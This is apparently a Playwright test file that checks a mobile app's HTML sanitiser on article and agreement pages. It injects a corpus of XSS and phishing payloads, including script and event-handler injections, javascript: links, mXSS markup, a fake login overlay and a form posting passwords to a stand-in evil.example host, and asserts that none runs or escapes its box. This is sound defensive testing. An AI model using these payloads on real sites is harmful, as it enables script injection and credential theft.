// Server HTML on every page that shows it: a hostile body runs nothing, navigates nowhere and
// draws only inside its own box, so the back arrow stays where it is and answers the tap.
import type { Locator, Page } from '@playwright/test';
import { ANDROID, expect, openApp, openRoute, prepare, test } from './fixtures';
import { expectTop, navBack, top } from './screen';

const FLAG = '__serverHtmlRan';
const EVIL = 'evil.example';

/** The corpus, headed by a line naming the body so each block of a page can be told apart. */
function hostileBody(name: string): string {
  const ran = (how: string) => `window.${FLAG}='${how}'`;
  return [
    // Covers the screen without a script: a fake sign-in page above everything.
    `<div data-testid="hostile-overlay" style="position:fixed;inset:0;z-index:2147483647;background:#fff">请重新登录</div>`,
    `<p data-testid="hostile-shift" style="position:absolute;top:0;left:0;width:100%;transform:translateY(-200px);-webkit-transform:translateY(-200px);background:#000">偏移</p>`,
    `<p data-testid="kept-style" style="color:rgb(200, 30, 30);text-align:center;font-size:18px;margin:4px 0;width:80%">${name}</p>`,
    `<script>${ran('script')}</script>`,
    `<img src="x" onerror="${ran('onerror')}">`,
    `<a href="javascript:${ran('js-link')}" data-testid="hostile-js-link">查看收费标准</a>`,
    `<a href="//${EVIL}/login" data-testid="hostile-relative-link">重新登录</a>`,
    `<a href="https://${EVIL}/login" target="_top" data-testid="hostile-absolute-link">官方网站</a>`,
    `<svg onload="${ran('svg')}"><circle r="4"></circle></svg>`,
    `<svg><animate onbegin="${ran('svg-animate')}" attributeName="x" dur="1s"></animate></svg>`,
    `<iframe src="javascript:parent.${ran('iframe')}"></iframe>`,
    `<iframe srcdoc="<script>parent.${ran('srcdoc')}</script>"></iframe>`,
    `<form action="//${EVIL}/steal" method="post"><input name="password" placeholder="密码"><button>提交</button></form>`,
    `<base href="//${EVIL}/">`,
    `<meta http-equiv="refresh" content="0;url=//${EVIL}/">`,
    `<details open ontoggle="${ran('toggle')}"><summary>详情</summary></details>`,
    `<object data="javascript:${ran('object')}"></object><embed src="javascript:${ran('embed')}">`,
    `<p onmouseover="${ran('hover')}" data-testid="hostile-hover">条款正文</p>`,
    // Last: a parser-confusion attempt that swallows whatever follows it.
    `<math><mtext><table><mglyph><style><img src=x onerror="${ran('mxss')}">`,
  ].join('');
}

interface ServerHtmlPage {
  name: string;
  route: string;
  open(page: Page): Promise<void>;
  blocks: string[];
}

const PAGES: ServerHtmlPage[] = [
  {
    name: 'an article, from its row on the home tab',
    route: '/pages/LearnGrowth/learnDetail',
    open: (page) => top(page).getByTestId('article-row').first().click(),
    blocks: ['article-content'],
  },
  { name: 'the agreements', route: '/pages/user/login/xieyi', open: (page) => openRoute(page, '/pages/user/login/xieyi'), blocks: ['agreement-user', 'agreement-privacy'] },
  { name: 'the agreements of the home notice', route: '/pages/user/login/userXieyi', open: (page) => openRoute(page, '/pages/user/login/userXieyi'), blocks: ['agreement-user', 'agreement-privacy'] },
  { name: 'the privacy agreement', route: '/pages/user/login/privacyAgreement', open: (page) => openRoute(page, '/pages/user/login/privacyAgreement'), blocks: ['agreement-privacy'] },
];

/** The element at the centre of the back arrow is the arrow (or its picture). */
async function expectBackArrowOnTop(back: Locator): Promise<void> {
  const hit = await back.evaluate((el) => {
    const r = el.getBoundingClientRect();
    const at = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return { own: !!at && el.contains(at), at: at ? at.outerHTML.slice(0, 80) : null };
  });
  expect(hit.own, `element at the back arrow: ${hit.at}`).toBe(true);
}

for (const target of PAGES) {
  test(`${target.name}: a hostile body runs nothing, navigates nowhere and stays in its box`, async ({ page, server }) => {
    await server.configure({ articleBody: hostileBody('文章正文'), agreementBodies: { user: hostileBody('用户协议正文'), privacy: hostileBody('隐私协议正文') } });
    const dialogs: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    const outside: string[] = [];
    await page.route((url) => url.hostname === EVIL, (route) => {
      outside.push(route.request().url());
      return route.abort();
    });
    await prepare(page, { ...ANDROID, exposeNavigation: true });
    await openApp(page);
    const navigations: string[] = [];
    page.on('framenavigated', (f) => {
      if (f === page.mainFrame()) navigations.push(f.url());
    });
    const appUrl = page.url();

    await target.open(page);
    await expectTop(page, target.route);
    const shown = top(page);
    for (const id of target.blocks) {
      const block = shown.getByTestId(id);
      await expect(block.getByTestId('kept-style')).toBeVisible();
      // Nothing that runs, loads a document or posts anywhere is left.
      await expect(block.locator('script, iframe, object, embed, form, input, button, base, meta, svg, math, style, [onerror], [onload], [ontoggle], [onmouseover]')).toHaveCount(0);
      await expect(block.getByTestId('hostile-js-link')).not.toHaveAttribute('href', /./);

      // Colours, fonts, alignment, spacing and sizes stay; placing and stacking go.
      const kept = await block.getByTestId('kept-style').evaluate((el) => {
        const s = getComputedStyle(el);
        return { color: s.color, textAlign: s.textAlign, fontSize: s.fontSize, marginTop: s.marginTop, width: el.style.width };
      });
      expect(kept).toEqual({ color: 'rgb(200, 30, 30)', textAlign: 'center', fontSize: '18px', marginTop: '4px', width: '80%' });
      for (const id2 of ['hostile-overlay', 'hostile-shift']) {
        const placed = await block.getByTestId(id2).evaluate((el) => {
          const s = getComputedStyle(el);
          return { position: s.position, zIndex: s.zIndex, transform: s.transform, inset: [s.top, s.left] };
        });
        expect(placed).toEqual({ position: 'static', zIndex: 'auto', transform: 'none', inset: ['auto', 'auto'] });
      }
      // The box holds all it draws.
      const inside = await block.evaluate((el) => {
        const box = el.getBoundingClientRect();
        return [...el.querySelectorAll('[data-testid^="hostile-"]')].every((c) => {
          const r = c.getBoundingClientRect();
          return r.top >= box.top - 0.5 && r.bottom <= box.bottom + 0.5 && r.left >= box.left - 0.5 && r.right <= box.right + 0.5;
        });
      });
      expect(inside).toBe(true);

      // Real taps on every link and a hover change nothing.
      await block.getByTestId('hostile-hover').hover();
      for (const link of ['hostile-js-link', 'hostile-relative-link', 'hostile-absolute-link']) {
        await block.getByTestId(link).click();
        await expectTop(page, target.route);
      }
    }

    // The back arrow is the element at its own place, also with the body scrolled under the bar.
    const back = navBack(page);
    await expectBackArrowOnTop(back);
    await shown.getByTestId(target.blocks[0]).getByTestId('hostile-overlay').evaluate((el) => el.scrollIntoView({ block: 'start' }));
    await expectBackArrowOnTop(back);

    // Should a placing style ever get past the sanitiser, the box still holds it: fixed to the
    // box, clipped to it, stacked under the bar.
    const block = shown.getByTestId(target.blocks[0]);
    await block.evaluate((el) => el.insertAdjacentHTML('afterbegin', '<div data-testid="escaped" style="position:fixed;inset:0;z-index:2147483647;background:#fff"></div>'));
    await block.getByTestId('escaped').evaluate((el) => el.scrollIntoView({ block: 'start' }));
    await expectBackArrowOnTop(back);
    const held = await block.evaluate((el) => {
      const box = el.getBoundingClientRect();
      const r = (el.querySelector('[data-testid="escaped"]') as HTMLElement).getBoundingClientRect();
      return r.top >= box.top - 0.5 && r.bottom <= box.bottom + 0.5 && r.left >= box.left - 0.5 && r.right <= box.right + 0.5;
    });
    expect(held).toBe(true);

    await page.waitForTimeout(300);
    expect(await page.evaluate((f) => (window as unknown as Record<string, unknown>)[f], FLAG)).toBeUndefined();
    expect(dialogs).toEqual([]);
    expect(outside).toEqual([]);
    expect(navigations).toEqual([]);
    expect(page.url()).toBe(appUrl);
    await expectTop(page, target.route);

    await back.click();
    await expectTop(page, '/pages/tabBar/home');
  });
}
